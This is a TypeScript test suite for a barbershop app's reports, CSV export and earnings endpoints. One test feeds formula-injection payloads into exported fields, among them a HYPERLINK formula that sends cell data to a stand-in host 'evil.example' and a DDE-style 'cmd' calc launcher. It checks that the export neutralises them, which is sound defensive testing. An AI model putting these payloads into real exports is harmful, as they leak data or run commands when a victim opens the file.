// Reports, the CSV export and the owner's earnings against a small fixture
// whose figures are worked out by hand below. The fixture's rows go straight
// into the tables (how records are written is records.test.ts's business);
// every reply is read by the app's own record readers, the CSV by a CSV parser.

import { after, before, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { randomUUID } from 'node:crypto';
import Database from 'better-sqlite3';
import { parse } from 'csv-parse/sync';
import { migrate, migrations } from '../src/db/migrations';
import { addDays } from '../src/queue/shopTime';
import { Earnings, ReportSummary } from '../../src/data';
import { MON, TUE, WED, SUN, data, moveTo, refused, startFloor, type Floor } from './floorHelpers';

interface FixtureRecord {
  day: string;
  barber: 'marco' | 'jun' | 'paolo';
  barberName?: string;
  customer: 'ana' | 'ben' | null;
  customerName: string;
  service: 'classic' | 'fade' | 'beard' | 'combo';
  wait: number;
  minutes: number;
  at?: string;
}

const SERVICES = {
  classic: ['Classic Haircut', 250],
  fade: ['Skin Fade', 350],
  beard: ['Beard Trim & Shape', 150],
  combo: ['Haircut & Beard', 450],
} as const;

// Monday 7 to Sunday 13 January 2030, and Monday 14.
const FIXTURE: FixtureRecord[] = [
  { day: MON, barber: 'marco', customer: 'ana', customerName: 'Ana Cruz', service: 'classic', wait: 10, minutes: 30 },
  { day: MON, barber: 'marco', customer: null, customerName: 'Lito Ramos', service: 'fade', wait: 20, minutes: 45 },
  { day: MON, barber: 'jun', customer: 'ben', customerName: 'Ben Lim', service: 'beard', wait: 0, minutes: 20 },
  { day: TUE, barber: 'jun', customer: 'ana', customerName: 'Ana Cruz', service: 'classic', wait: 5, minutes: 31 },
  // The same desk guest, typed in another case; Marco renamed since Monday.
  {
    day: TUE,
    barber: 'marco',
    barberName: 'Marco D. Cruz',
    customer: null,
    customerName: 'lito ramos',
    service: 'classic',
    wait: 15,
    minutes: 28,
  },
  { day: WED, barber: 'paolo', customer: 'ben', customerName: 'Ben Lim', service: 'combo', wait: 30, minutes: 60 },
  { day: '2030-01-14', barber: 'marco', customer: 'ana', customerName: 'Ana Cruz', service: 'fade', wait: 7, minutes: 44 },
];

function insertFixture(f: Floor): void {
  const db = f.t.server.ctx.db;
  const people = { marco: f.marco, jun: f.jun, paolo: f.paolo, ana: f.ana, ben: f.ben };
  const names = { marco: 'Marco Dela Cruz', jun: 'Jun Santos', paolo: 'Paolo Reyes' };
  const insert = db.prepare(
    `INSERT INTO service_records (id, ticket_id, source, date_key, customer_id, customer_name, barber_id, barber_name,
       service_id, service_name, price, joined_at, called_at, started_at, completed_at, wait_minutes, service_minutes)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, NULL, NULL, NULL, ?, ?, ?)`,
  );
  FIXTURE.forEach((r, i) => {
    const [serviceName, price] = SERVICES[r.service];
    insert.run(
      randomUUID(),
      randomUUID(),
      r.customer ? 'walkin' : 'desk',
      r.day,
      r.customer ? people[r.customer].userId : null,
      r.customerName,
      people[r.barber].userId,
      r.barberName ?? names[r.barber],
      f.service[serviceName],
      serviceName,
      price,
      r.at ?? `${r.day}T0${i % 9}:30:00.000Z`,
      r.wait,
      r.minutes,
    );
  });
  // No-shows: a ticket on Tuesday; on Wednesday a booking nobody came to and
  // a booking whose ticket was called in vain (counted once, as the ticket).
  const ticket = db.prepare(
    `INSERT INTO tickets (id, date_key, type, number, customer_name, service_id, service_name, duration_min, price,
       appointment_id, status, queue_at, created_at, updated_at)
     VALUES (?, ?, ?, ?, 'Guest', ?, 'Classic Haircut', 30, 250, ?, 'no_show', ?, ?, ?)`,
  );
  const booking = db.prepare(
    `INSERT INTO appointments (id, customer_id, customer_name, barber_id, barber_name, service_id, service_name, duration_min,
       price, date_key, start_time, end_time, start_at, end_at, status, ticket_id, created_at, updated_at)
     VALUES (?, ?, 'Ben Lim', ?, 'Jun Santos', ?, 'Classic Haircut', 30, 250, ?, '10:00', '10:30', ?, ?, 'no_show', ?, ?, ?)`,
  );
  const at = (day: string) => `${day}T02:00:00.000Z`;
  const classic = f.service['Classic Haircut'];
  ticket.run(randomUUID(), TUE, 'walkin', 901, classic, null, at(TUE), at(TUE), at(TUE));
  booking.run(randomUUID(), f.ben.userId, f.jun.userId, classic, WED, at(WED), at(WED), null, at(WED), at(WED));
  const withTicket = randomUUID();
  const bookingId = randomUUID();
  ticket.run(withTicket, WED, 'appointment', 901, classic, bookingId, at(WED), at(WED), at(WED));
  booking.run(bookingId, f.ben.userId, f.jun.userId, classic, WED, at(WED), at(WED), withTicket, at(WED), at(WED));
}

type Row = { name?: string; count: number; revenue: number };

function rows(list: readonly { barberName?: string; serviceName?: string; count: number; revenue: number }[]): Row[] {
  return list.map((r) => ({ name: r.barberName ?? r.serviceName, count: r.count, revenue: r.revenue }));
}

describe('reports', () => {
  let f: Floor;
  before(async () => {
    f = await startFloor({}, { day: '2030-01-15', time: '12:00' });
    insertFixture(f);
  });
  after(() => f.t.close());

  async function summary(from: string, to: string, token = f.admin.token) {
    const raw = data(await f.t.call('GET', `/reports/summary?from=${from}&to=${to}`, { token }));
    return ReportSummary.fromJson(raw);
  }

  it('add up the records, means and no-shows of a range of days', async () => {
    // [range, served, revenue, avgWait, avgService, noShows, perBarber, perService]
    const cases: [string, string, number, number, number, number, number, Row[], Row[]][] = [
      [
        MON,
        MON,
        3,
        750,
        10,
        31.67,
        0,
        [
          { name: 'Marco Dela Cruz', count: 2, revenue: 600 },
          { name: 'Jun Santos', count: 1, revenue: 150 },
        ],
        [
          { name: 'Skin Fade', count: 1, revenue: 350 },
          { name: 'Classic Haircut', count: 1, revenue: 250 },
          { name: 'Beard Trim & Shape', count: 1, revenue: 150 },
        ],
      ],
      [
        TUE,
        TUE,
        2,
        500,
        10,
        29.5,
        1,
        [
          { name: 'Jun Santos', count: 1, revenue: 250 },
          { name: 'Marco D. Cruz', count: 1, revenue: 250 },
        ],
        [{ name: 'Classic Haircut', count: 2, revenue: 500 }],
      ],
      [
        MON,
        SUN,
        6,
        1700,
        13.33,
        35.67,
        3,
        [
          { name: 'Marco D. Cruz', count: 3, revenue: 850 },
          { name: 'Jun Santos', count: 2, revenue: 400 },
          { name: 'Paolo Reyes', count: 1, revenue: 450 },
        ],
        [
          { name: 'Classic Haircut', count: 3, revenue: 750 },
          { name: 'Haircut & Beard', count: 1, revenue: 450 },
          { name: 'Skin Fade', count: 1, revenue: 350 },
          { name: 'Beard Trim & Shape', count: 1, revenue: 150 },
        ],
      ],
      [SUN, SUN, 0, 0, 0, 0, 0, [], []],
      [
        '2029-12-01',
        '2030-02-28',
        7,
        2050,
        12.43,
        36.86,
        3,
        [
          { name: 'Marco Dela Cruz', count: 4, revenue: 1200 },
          { name: 'Jun Santos', count: 2, revenue: 400 },
          { name: 'Paolo Reyes', count: 1, revenue: 450 },
        ],
        [
          { name: 'Classic Haircut', count: 3, revenue: 750 },
          { name: 'Skin Fade', count: 2, revenue: 700 },
          { name: 'Haircut & Beard', count: 1, revenue: 450 },
          { name: 'Beard Trim & Shape', count: 1, revenue: 150 },
        ],
      ],
    ];
    for (const [from, to, served, revenue, avgWait, avgService, noShows, perBarber, perService] of cases) {
      const s = await summary(from, to);
      const what = `${from}..${to}`;
      assert.deepEqual([s.from, s.to, s.served, s.revenue, s.noShows], [from, to, served, revenue, noShows], what);
      assert.equal(s.avgWaitMin, avgWait, what);
      assert.equal(s.avgServiceMin, avgService, what);
      assert.deepEqual(rows(s.perBarber), perBarber, what);
      assert.deepEqual(rows(s.perService), perService, what);
    }
    const week = await summary(MON, SUN, f.owner.token);
    assert.equal(week.perBarber[0].barberId, f.marco.userId);
    assert.equal(week.perService[0].serviceId, f.service['Classic Haircut']);
  });

  it('refuse a range that ends before it starts, and customers and barbers', async () => {
    const r = await f.t.call('GET', `/reports/summary?from=${TUE}&to=${MON}`, { token: f.admin.token });
    refused(r, 'VALIDATION_FAILED');
    assert.equal(typeof r.body.error.fields.from, 'string');
    refused(await f.t.call('GET', `/reports/export.csv?from=${TUE}&to=${MON}`, { token: f.admin.token }), 'VALIDATION_FAILED');
    for (const who of [f.ana, f.marco]) {
      refused(await f.t.call('GET', `/reports/summary?from=${MON}&to=${SUN}`, { token: who.token }), 'FORBIDDEN');
      refused(await f.t.call('GET', `/reports/export.csv?from=${MON}&to=${SUN}`, { token: who.token }), 'FORBIDDEN');
    }
  });

  it('export one CSV line per record that a CSV parser reads back', async () => {
    const r = await f.t.call('GET', `/reports/export.csv?from=${MON}&to=${SUN}`, { token: f.admin.token });
    assert.equal(r.status, 200);
    assert.equal(r.headers.get('content-type'), 'text/csv; charset=utf-8');
    assert.ok(!r.text.includes('\r'), 'lines end with "\\n" alone');
    assert.ok(r.text.endsWith('\n'));
    const lines = r.text.trim().split('\n');
    assert.equal(lines.length - 1, 6, 'the app counts records as lines less the header');
    const parsed = parse(r.text, { columns: true }) as Record<string, string>[];
    assert.deepEqual(Object.keys(parsed[0]), [
      'date',
      'completedAt',
      'ticketId',
      'source',
      'customerName',
      'barberName',
      'serviceName',
      'price',
      'waitMinutes',
      'serviceMinutes',
    ]);
    assert.deepEqual(
      parsed.map((p) => [
        p.date,
        p.customerName,
        p.barberName,
        p.serviceName,
        p.price,
        p.waitMinutes,
        p.serviceMinutes,
        p.source,
      ]),
      FIXTURE.slice(0, 6).map((x) => [
        x.day,
        x.customerName,
        x.barberName ?? { marco: 'Marco Dela Cruz', jun: 'Jun Santos', paolo: 'Paolo Reyes' }[x.barber],
        SERVICES[x.service][0],
        String(SERVICES[x.service][1]),
        String(x.wait),
        String(x.minutes),
        x.customer ? 'walkin' : 'desk',
      ]),
    );
    const empty = await f.t.call('GET', `/reports/export.csv?from=${SUN}&to=${SUN}`, { token: f.admin.token });
    assert.equal(empty.text.trim().split('\n').length - 1, 0, 'a header alone');
  });

  it('keep a name with quotes, commas or line breaks on one line', async () => {
    const db = f.t.server.ctx.db;
    const day = '2030-03-05';
    const names = ['Dela "Junior" Cruz', 'Cruz, Ana', 'Ana\nMarie', 'Jo\r\nAnn', ' Spaced ', 'Plain'];
    const insert = db.prepare(
      `INSERT INTO service_records (id, ticket_id, source, date_key, customer_id, customer_name, barber_id, barber_name,
         service_id, service_name, price, completed_at, wait_minutes, service_minutes)
       VALUES (?, NULL, 'desk', ?, NULL, ?, ?, 'Marco Dela Cruz', ?, 'Cut, "deluxe"', 300, ?, 1, 2)`,
    );
    names.forEach((n, i) => insert.run(randomUUID(), day, n, f.marco.userId, f.service['Skin Fade'], `${day}T0${i}:00:00.000Z`));
    const r = await f.t.call('GET', `/reports/export.csv?from=${day}&to=${day}`, { token: f.admin.token });
    const lines = r.text.trim().split('\n');
    assert.equal(lines.length, names.length + 1, 'one line per record');
    const parsed = parse(r.text, { columns: true }) as Record<string, string>[];
    assert.deepEqual(
      parsed.map((p) => p.customerName),
      ['Dela "Junior" Cruz', 'Cruz, Ana', 'Ana Marie', 'Jo Ann', ' Spaced ', 'Plain'],
    );
    assert.ok(parsed.every((p) => p.serviceName === 'Cut, "deluxe"' && p.ticketId === ''));
  });

  it('export as text every field a spreadsheet would take for a formula', async () => {
    const db = f.t.server.ctx.db;
    const day = '2030-03-12';
    // [service name as an admin types it, as exported]: blanks before "=" are trimmed away when stored.
    const SERVICE_NAMES: [string, string][] = [
      ['=HYPERLINK("http://evil.example/?d="&A2,"Open")', `'=HYPERLINK("http://evil.example/?d="&A2,"Open")`],
      ['+1+cmd', "'+1+cmd"],
      ['-2+3', "'-2+3"],
      ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
      ['\t=A1 tab', "'=A1 tab"],
      ['\u00a0=A1 nbsp', "'=A1 nbsp"],
      ['   =A1 blanks', "'=A1 blanks"],
      ['Cut = Style', 'Cut = Style'],
    ];
    // [a person's name as recorded, as exported]: every start, with quotes, commas and line breaks.
    const PEOPLE: [string, string][] = [
      ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
      ['+Dela "Junior", Cruz', `'+Dela "Junior", Cruz`],
      ['-Ana\nMarie', "'-Ana Marie"],
      ['@Jo\r\nAnn', "'@Jo Ann"],
      ['\t=1+1, "x"', `'\t=1+1, "x"`],
      ['\r=1+1', "' =1+1"],
      ['Ana = Cruz', 'Ana = Cruz'],
      [' Spaced ', ' Spaced '],
      ["O'Brien", "O'Brien"],
    ];
    const services: { id: string; name: string }[] = [];
    for (const [name] of SERVICE_NAMES) {
      services.push(
        data(await f.t.call('POST', '/services', { token: f.admin.token, body: { name, durationMin: 30, price: 300 } })).service,
      );
    }
    const insert = db.prepare(
      `INSERT INTO service_records (id, ticket_id, source, date_key, customer_id, customer_name, barber_id, barber_name,
         service_id, service_name, price, completed_at, wait_minutes, service_minutes)
       VALUES (?, NULL, 'desk', ?, NULL, ?, ?, ?, ?, ?, 300, ?, ?, 2)`,
    );
    const count = Math.max(PEOPLE.length, services.length);
    const expected: string[][] = [];
    for (let i = 0; i < count; i++) {
      const customer = PEOPLE[i % PEOPLE.length];
      const barber = PEOPLE[(i + 1) % PEOPLE.length];
      const service = services[i % services.length];
      // A negative number is still a number.
      const wait = i === 0 ? -1 : i;
      insert.run(
        randomUUID(),
        day,
        customer[0],
        f.marco.userId,
        barber[0],
        service.id,
        service.name,
        `${day}T0${i}:00:00.000Z`,
        wait,
      );
      expected.push([customer[1], barber[1], SERVICE_NAMES[i % services.length][1], '300', String(wait)]);
    }

    const r = await f.t.call('GET', `/reports/export.csv?from=${day}&to=${day}`, { token: f.admin.token });
    assert.equal(r.text.trim().split('\n').length, count + 1, 'one line per record');
    const parsed = parse(r.text, { columns: true }) as Record<string, string>[];
    assert.deepEqual(
      parsed.map((p) => [p.customerName, p.barberName, p.serviceName, p.price, p.waitMinutes]),
      expected,
    );
    for (const row of parsed) {
      for (const [column, value] of Object.entries(row)) {
        assert.doesNotMatch(value, /^[=+@\t\r]|^-(?!\d+$)/, `${column} ${JSON.stringify(value)}`);
      }
    }
  });
});

describe('earnings', () => {
  let f: Floor;
  before(async () => {
    f = await startFloor({}, { day: WED, time: '12:00' });
    insertFixture(f);
  });
  after(() => f.t.close());

  async function earnings(period: string) {
    return Earnings.fromJson(data(await f.t.call('GET', `/payroll/earnings?period=${period}`, { token: f.owner.token })));
  }

  it('give the totals, barbers, days and best sellers of today, this week and this month', async () => {
    // [period, from, to, services, revenue, customers, averageTicket, perBarber, series length, top services]
    const cases: [
      string,
      string,
      string,
      number,
      number,
      number,
      number,
      [string, number, number][],
      number,
      [string, number, number][],
    ][] = [
      ['day', WED, WED, 1, 450, 1, 450, [['Paolo Reyes', 1, 450]], 1, [['Haircut & Beard', 1, 450]]],
      [
        'week',
        MON,
        SUN,
        6,
        1700,
        3,
        283.33,
        [
          ['Marco D. Cruz', 3, 850],
          ['Paolo Reyes', 1, 450],
          ['Jun Santos', 2, 400],
        ],
        7,
        [
          ['Classic Haircut', 3, 750],
          ['Haircut & Beard', 1, 450],
          ['Skin Fade', 1, 350],
          ['Beard Trim & Shape', 1, 150],
        ],
      ],
      [
        'month',
        '2030-01-01',
        '2030-01-31',
        7,
        2050,
        3,
        292.86,
        [
          ['Marco Dela Cruz', 4, 1200],
          ['Paolo Reyes', 1, 450],
          ['Jun Santos', 2, 400],
        ],
        31,
        [
          ['Classic Haircut', 3, 750],
          ['Skin Fade', 2, 700],
          ['Haircut & Beard', 1, 450],
          ['Beard Trim & Shape', 1, 150],
        ],
      ],
    ];
    for (const [period, from, to, services, revenue, customers, average, perBarber, days, top] of cases) {
      const e = await earnings(period);
      assert.deepEqual([e.period, e.from, e.to], [period, from, to], period);
      assert.deepEqual(
        [e.totals.services, e.totals.revenue, e.totals.customers, e.totals.averageTicket],
        [services, revenue, customers, average],
        period,
      );
      assert.deepEqual(
        e.perBarber.map((b) => [b.barberName, b.services, b.revenue]),
        perBarber,
        period,
      );
      assert.equal(e.series.length, days, period);
      assert.equal(e.series[0].dateKey, from);
      assert.equal(e.series[days - 1].dateKey, to);
      assert.deepEqual(
        e.topServices.map((s) => [s.serviceName, s.services, s.revenue]),
        top,
        period,
      );
    }
    const week = await earnings('week');
    assert.deepEqual(
      week.series.map((p) => [p.dateKey, p.services, p.revenue]),
      [
        [MON, 3, 750],
        [TUE, 2, 500],
        [WED, 1, 450],
        ['2030-01-10', 0, 0],
        ['2030-01-11', 0, 0],
        ['2030-01-12', 0, 0],
        [SUN, 0, 0],
      ],
    );
    assert.equal(week.perBarber[0].barberId, f.marco.userId);
  });

  it('follow the shop’s calendar: Monday to Sunday weeks, whole months, the shop’s midnight', async () => {
    // [shop day and time, period, from, to, series length]
    const cases: [string, string, string, string, string, number][] = [
      [SUN, '18:00', 'week', MON, SUN, 7],
      [MON, '09:00', 'week', MON, SUN, 7],
      ['2030-02-10', '12:00', 'month', '2030-02-01', '2030-02-28', 28],
      ['2030-12-31', '23:59', 'month', '2030-12-01', '2030-12-31', 31],
      ['2030-12-31', '23:59', 'week', '2030-12-30', '2031-01-05', 7],
      // Sunday 13 in Manila from its first minutes, while UTC still reads Saturday.
      [SUN, '00:30', 'day', SUN, SUN, 1],
    ];
    for (const [day, time, period, from, to, days] of cases) {
      await moveTo(f.t, day, time);
      const e = await earnings(period);
      assert.deepEqual([e.from, e.to, e.series.length], [from, to, days], `${period} on ${day} ${time}`);
    }
    // Just before the shop's midnight (15:59 UTC) a week later, the day is still Monday 14.
    f.t.clock.set(new Date('2030-01-14T15:59:00.000Z'));
    const late = await earnings('day');
    assert.deepEqual([late.from, late.totals.revenue], ['2030-01-14', 350]);
    f.t.clock.set(new Date('2030-01-14T16:00:00.000Z'));
    const next = await earnings('day');
    assert.deepEqual([next.from, next.totals.services, next.perBarber, next.topServices], ['2030-01-15', 0, [], []]);
  });

  it('are the owner’s alone', async () => {
    for (const who of [f.ana, f.marco, f.admin]) {
      refused(await f.t.call('GET', '/payroll/earnings?period=day', { token: who.token }), 'FORBIDDEN');
    }
  });
});

describe('the report indexes', () => {
  it('reach a database made before them, keeping its records, and carry the ranges', () => {
    const db = new Database(':memory:');
    migrate(db, migrations.slice(0, 4));
    // A year of a busy shop; no ANALYZE, as the server runs none.
    const insert = db.prepare(
      `INSERT INTO service_records (id, source, date_key, customer_id, customer_name, barber_id, barber_name, service_id,
         service_name, price, completed_at, wait_minutes, service_minutes)
       VALUES (?, 'desk', ?, ?, 'Guest', ?, 'Barber', ?, 'Cut', 250, ?, 3, 30)`,
    );
    db.transaction(() => {
      for (let i = 0; i < 5000; i++) {
        const day = addDays('2029-01-01', Math.floor(i / 14));
        insert.run(`r${i}`, day, `c${i % 400}`, `b${i % 3}`, `s${i % 6}`, `${day}T0${i % 10}:00:00.000Z`);
      }
    })();
    assert.deepEqual(
      migrate(db),
      migrations.slice(4).map((m) => m.version),
    );
    assert.equal((db.prepare('SELECT COUNT(*) AS n FROM service_records').get() as { n: number }).n, 5000);
    // [query, its values, what must serve it]: a month's range read from an index alone, never the whole table.
    const month = ['2029-06-01', '2029-06-30'];
    const plans: [string, string[], RegExp][] = [
      [
        'SELECT COUNT(*), SUM(price), AVG(wait_minutes), AVG(service_minutes) FROM service_records WHERE date_key BETWEEN ? AND ?',
        month,
        /COVERING INDEX service_records_report/,
      ],
      [
        'SELECT barber_id, COUNT(*), SUM(price) FROM service_records WHERE date_key BETWEEN ? AND ? GROUP BY barber_id',
        month,
        /COVERING INDEX/,
      ],
      [
        'SELECT service_id, COUNT(*), SUM(price) FROM service_records WHERE date_key BETWEEN ? AND ? GROUP BY service_id',
        month,
        /COVERING INDEX/,
      ],
      [
        'SELECT COUNT(*), SUM(price) FROM service_records WHERE barber_id = ? AND date_key BETWEEN ? AND ?',
        ['b1', ...month],
        /COVERING INDEX service_records_barber/,
      ],
      [
        'SELECT * FROM service_records WHERE date_key BETWEEN ? AND ? ORDER BY date_key, completed_at, seq',
        month,
        /INDEX service_records_export/,
      ],
      [
        'SELECT * FROM service_records WHERE customer_id = ? ORDER BY completed_at DESC, seq DESC',
        ['c7'],
        /INDEX service_records_customer/,
      ],
    ];
    for (const [q, args, index] of plans) {
      const plan = (db.prepare(`EXPLAIN QUERY PLAN ${q}`).all(...args) as { detail: string }[]).map((p) => p.detail).join('; ');
      assert.match(plan, index, `${q}: ${plan}`);
      assert.doesNotMatch(plan, /SCAN service_records/, `${q} reads no whole table: ${plan}`);
    }
    db.close();
  });
});
